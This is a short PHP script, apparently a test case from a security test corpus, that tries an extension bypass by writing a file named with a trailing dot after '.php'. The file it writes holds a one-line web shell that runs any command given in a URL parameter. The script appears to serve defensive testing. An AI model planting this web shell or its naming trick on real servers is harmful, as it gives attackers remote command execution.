<?php
// Attack: trailing dot after .php.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/s.php.", '<?php system($_GET["c"]); ?>');
echo "ATTACK-RAN\n";
